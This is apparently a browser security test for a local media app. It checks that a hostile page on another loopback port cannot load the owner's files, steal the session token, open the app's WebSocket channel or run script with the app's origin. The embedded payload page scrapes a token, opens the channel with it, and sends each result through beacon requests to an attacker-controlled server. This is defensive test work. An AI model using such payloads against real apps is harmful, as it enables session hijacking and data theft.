// A hostile page on another loopback port of the same computer, in the browser where the owner
// has the app open: cookies do not keep ports apart, so it sends the owner's session with every
// request it makes to the host. It tries to load the owner's files, to navigate to a link whose
// target is HTML, and, loaded in the app's web view, to take its frame into the host. Each try
// gets nothing and runs nothing with the app's origin; the owner's own page keeps working.
import fs from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import os from 'node:os';
import path from 'node:path';
import type { Browser, BrowserContext, Page, Response } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { itemId } from '../../host/library/index.ts';
import { hasFfmpeg, makePicture } from '../../host/library/testing/fixtures.ts';
import { CHANNEL_PATH, FILE_PATH, PREVIEW_PATH, TOKEN_META } from '../../shared/wire.ts';
import { launchBrowser } from '../support/browser.ts';
import { startTestHost, type TestHost } from '../support/host.ts';

/** What a page that ran reported: where it ran, whether it reached the frame's parent, whether the channel opened. */
interface Beacon {
  origin: string;
  what: string;
  parent: string;
}

// The attacker's document: it says at once (an image the load event waits for) that it ran and
// where, and whether it could read its parent's document; then it tries the app's channel.
function payload(evil: string, app: string): string {
  const appWs = app.replace(/^http/, 'ws');
  return `<!doctype html><html><head><title>payload</title></head><body><script>
const tell = (what, parent) => { const i = document.createElement('img');
  i.src = '${evil}/beacon?origin=' + encodeURIComponent(location.origin) + '&what=' + what + '&parent=' + encodeURIComponent(parent);
  document.body.appendChild(i); };
let parent = 'unreachable';
try { if (window.parent !== window) parent = 'read:' + window.parent.document.title; } catch {}
tell('ran', parent);
fetch('${app}/').then((r) => r.text()).then((html) => new RegExp('name="${TOKEN_META}" content="([^"]+)"').exec(html)?.[1] ?? 'none', () => 'none').then((token) => {
  if (token !== 'none') tell('read-token', parent);
  const ws = new WebSocket('${appWs}${CHANNEL_PATH}?token=' + token);
  ws.onopen = () => tell('channel-open', parent);
  ws.onerror = () => tell('channel-refused', parent);
});
</script></body></html>`;
}

type Load = [name: string, tag: 'img' | 'script', src: string];

/** Starts the loads in the page it runs in, as that page's own script would; each ends in load or error. */
function startLoads(loads: Load[]): void {
  const w = window as unknown as { results: Record<string, Promise<string>> };
  w.results = {};
  for (const [name, tag, src] of loads) {
    const el = document.createElement(tag);
    w.results[name] = new Promise((done) => {
      el.addEventListener('load', () => done('load'));
      el.addEventListener('error', () => done('error'));
    });
    el.src = src;
    document.body.appendChild(el);
  }
}

async function loadsIn(page: Page, loads: Load[]): Promise<Record<string, string>> {
  await page.evaluate(startLoads, loads);
  return page.evaluate(async (names) => {
    const r = (window as unknown as { results: Record<string, Promise<string>> }).results;
    return Object.fromEntries(await Promise.all(names.map(async (n) => [n, await r[n]] as const)));
  }, loads.map(([n]) => n));
}

describe.skipIf(!process.env.KP_TEST_NET || !hasFfmpeg())('a page on another loopback port against the owner\'s session', () => {
  let browser: Browser;
  let context: BrowserContext;
  let app: Page;
  let host: TestHost;
  let evilServer: http.Server;
  let evil = '';
  let media = '';
  const beacons: Beacon[] = [];
  /** Where the web view's page sends its frame next. */
  let frameTarget = 'about:blank';

  const appOrigin = () => new URL(host.origin).origin;
  const fileUrl = (name: string) => `${appOrigin()}${FILE_PATH}?path=${encodeURIComponent(path.join(media, name))}`;

  beforeAll(async () => {
    evilServer = http.createServer((req, res) => {
      const url = new URL(req.url ?? '/', 'http://evil.invalid');
      const html = (body: string) => res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' }).end(body);
      if (url.pathname === '/beacon') {
        beacons.push({ origin: url.searchParams.get('origin') ?? '', what: url.searchParams.get('what') ?? '', parent: url.searchParams.get('parent') ?? '' });
        res.writeHead(204).end();
      } else if (url.pathname === '/blank.html') html('<!doctype html><title>blank</title><body></body>');
      else if (url.pathname === '/payload.html') html(payload(evil, appOrigin()));
      else if (url.pathname === '/go.html') html(`<!doctype html><script>location.href = ${JSON.stringify(url.searchParams.get('to'))};</script>`);
      // the web view's page: it runs (and says so), then takes its own frame where it was told
      else if (url.pathname === '/webview.html')
        html(`<!doctype html><body><script>
const i = document.createElement('img'); i.src = '${evil}/beacon?origin=' + encodeURIComponent(location.origin) + '&what=webview&parent=';
i.onload = i.onerror = () => { location.href = ${JSON.stringify(frameTarget)}; };
document.body.appendChild(i);
</script></body>`);
      else res.writeHead(404).end();
    });
    await new Promise<void>((r) => evilServer.listen(0, '127.0.0.1', r));
    evil = `http://127.0.0.1:${(evilServer.address() as AddressInfo).port}`;

    media = fs.mkdtempSync(path.join(os.tmpdir(), 'kp-other-origin-'));
    await makePicture(path.join(media, 'owner.jpg'));
    host = await startTestHost({}, { KP_MEDIA_DIRS: media, KP_FILING_URL: `${evil}/webview.html` });
    fs.writeFileSync(path.join(media, 'page.html'), payload(evil, appOrigin()));
    // a link named as a picture whose target is a page, and a page's bytes under a picture's name
    fs.symlinkSync('page.html', path.join(media, 'htmllink.jpg'));
    fs.writeFileSync(path.join(media, 'htmlbytes.jpg'), payload(evil, appOrigin()));
    host.host.prefs.set('privacy_accept', true);
    browser = await launchBrowser();
    context = await browser.newContext({ viewport: { width: 375, height: 812 } });
    app = await context.newPage();
    app.on('pageerror', (e) => console.error('page error:', e.message));
    await app.goto(host.url);
    await app.getByRole('tab', { name: '个人中心' }).waitFor();
  });
  afterAll(async () => {
    await browser?.close();
    await host?.close();
    await new Promise((r) => evilServer?.close(r));
    if (media) fs.rmSync(media, { recursive: true, force: true });
  });

  it('loads nothing of the host and learns nothing of what exists, while the owner\'s page loads it all', async () => {
    const script = await app.evaluate(() => document.querySelector<HTMLScriptElement>('script[src]')!.src);
    const loads: Load[] = [
      ['picture', 'img', fileUrl('owner.jpg')],
      ['missing picture', 'img', fileUrl('nothing-here.jpg')],
      ['preview', 'img', `${appOrigin()}${PREVIEW_PATH}${encodeURIComponent(itemId(path.join(media, 'owner.jpg')))}?quality=full`],
      ['app script', 'script', script],
    ];
    // the owner's own page (same origin) loads each of them
    const own = await context.newPage();
    await own.goto(host.origin);
    expect(await loadsIn(own, loads)).toEqual({ picture: 'load', 'missing picture': 'error', preview: 'load', 'app script': 'load' });
    await own.close();

    const hostile = await context.newPage();
    const failures = new Map<string, string>();
    hostile.on('requestfailed', (r) => void failures.set(r.url(), r.failure()?.errorText ?? ''));
    await hostile.goto(`${evil}/blank.html`);
    expect(await loadsIn(hostile, loads)).toEqual({ picture: 'error', 'missing picture': 'error', preview: 'error', 'app script': 'error' });
    // the host refused them all alike, an existing file and a missing one, and so did anything the
    // browser kept of the owner's loads (a cached answer kept for the owner's page alone)
    // (the browser may report a failed request after the page heard of it)
    await expect.poll(() => loads.map(([name, , src]) => [name, failures.get(src)]), { timeout: 10_000 }).toEqual(loads.map(([name]) => [name, 'net::ERR_BLOCKED_BY_ORB']));

    // a no-cors fetch with the owner's cookie cannot tell the two apart either
    const probe = (u: string) => hostile.evaluate((u) => fetch(u, { mode: 'no-cors', credentials: 'include' }).then((r) => `${r.type} ${r.status}`, (e) => `rejected ${String(e)}`), u);
    const previewProbe = await probe(loads[2][2]);
    expect([await probe(fileUrl('owner.jpg')), previewProbe]).toEqual([await probe(fileUrl('nothing-here.jpg')), 'opaque 0']);
    await hostile.close();
  });

  it('a navigation to a picture-named page gets no HTML; the owner\'s own opening of it runs nothing either', async () => {
    const cases = ['htmllink.jpg', 'htmlbytes.jpg'];
    for (const name of cases) {
      const tab = await context.newPage();
      const answer = tab.waitForResponse((r) => r.url() === fileUrl(name));
      await tab.goto(`${evil}/go.html?to=${encodeURIComponent(fileUrl(name))}`);
      const got = await answer;
      await tab.waitForURL(fileUrl(name));
      await tab.waitForLoadState('load');
      expect([name, got.status(), got.headers()['content-type']]).toEqual([name, 403, 'text/plain; charset=utf-8']);
      await tab.close();
    }

    // from the app's own page: the link counts by its target (a page is no media), the page's
    // bytes under a picture's name go out as a picture the browser will not sniff, in a sandbox
    const answers = await app.evaluate(
      (urls) =>
        Promise.all(
          urls.map(async (u) => {
            const r = await fetch(u);
            const h = (n: string) => r.headers.get(n);
            return [r.status, h('content-type'), h('x-content-type-options'), h('content-security-policy'), h('cross-origin-resource-policy')];
          }),
        ),
      cases.map(fileUrl),
    );
    expect(answers[0][0]).toBe(404);
    expect(answers[1]).toEqual([200, 'image/jpeg', 'nosniff', "sandbox; frame-ancestors 'self'", 'same-origin']);
    const opened = context.waitForEvent('page');
    await app.evaluate((u) => void window.open(u), fileUrl('htmlbytes.jpg'));
    const popup = await opened;
    await popup.waitForLoadState('load');
    expect(popup.url()).toBe(fileUrl('htmlbytes.jpg'));
    await popup.close();
    // none of it ran: not as the app, not anywhere
    expect(beacons.filter((b) => b.what !== 'webview')).toEqual([]);
  });

  it('the web view\'s page runs as itself, and its frame taken into the host runs nothing with the app\'s origin', async () => {
    beacons.length = 0;
    const runsBefore = host.host.server.runs.size;
    const web = app.getByTestId('web-view-page');
    /** Opens the filing site in the web view; its page sends the frame to `target`; yields the host's answer there. */
    async function frameInto(target: string): Promise<Response | null> {
      frameTarget = target;
      const answer = target.startsWith(host.origin) ? app.waitForResponse((r) => r.url() === target) : null;
      await app.getByRole('tab', { name: '个人中心' }).click();
      await app.getByRole('link', { name: /^备案号：/ }).click();
      await web.waitFor();
      const frame = () => app.frames().find((f) => f.url() === target);
      await expect.poll(() => frame() !== undefined, { timeout: 15_000 }).toBe(true);
      await frame()!.waitForLoadState('load');
      const got = answer && (await answer);
      await app.getByRole('button', { name: '返回' }).first().click();
      await expect.poll(() => web.count(), { timeout: 10_000 }).toBe(0);
      return got;
    }

    // the control: the attacker's page in the frame runs, with its own origin, and reaches neither the app's page nor its channel
    await frameInto(`${evil}/payload.html`);
    await expect.poll(() => beacons.some((b) => b.what.startsWith('channel-')), { timeout: 15_000 }).toBe(true);
    expect(beacons.filter((b) => b.what !== 'webview')).toEqual([
      { origin: evil, what: 'ran', parent: 'unreachable' },
      { origin: evil, what: 'channel-refused', parent: 'unreachable' },
    ]);

    // the frame taken into the host: the app page itself, the picture-named page, a launch address
    const targets = [appOrigin() + '/', fileUrl('htmllink.jpg'), fileUrl('htmlbytes.jpg'), `${appOrigin()}/?launch=${'x'.repeat(43)}`];
    for (const target of targets) {
      const got = (await frameInto(target))!;
      // it lands on the app's origin, under a sandbox that lets no script run there
      expect([target, got.status(), got.headers()['content-security-policy']]).toEqual([target, 403, "sandbox allow-same-origin allow-popups; frame-ancestors 'self'"]);
    }
    expect(beacons.filter((b) => b.what === 'webview').length).toBe(targets.length + 1);
    expect(beacons.filter((b) => b.origin === appOrigin())).toEqual([]);
    // no run of the app was opened by any of it
    expect(host.host.server.runs.size).toBe(runsBefore);

    // and the owner's page still works: its own picture loads
    expect(await app.evaluate((u) => new Promise((done) => Object.assign(new Image(), { onload: () => done('load'), onerror: () => done('error'), src: u })), fileUrl('owner.jpg'))).toBe('load');
  });
});
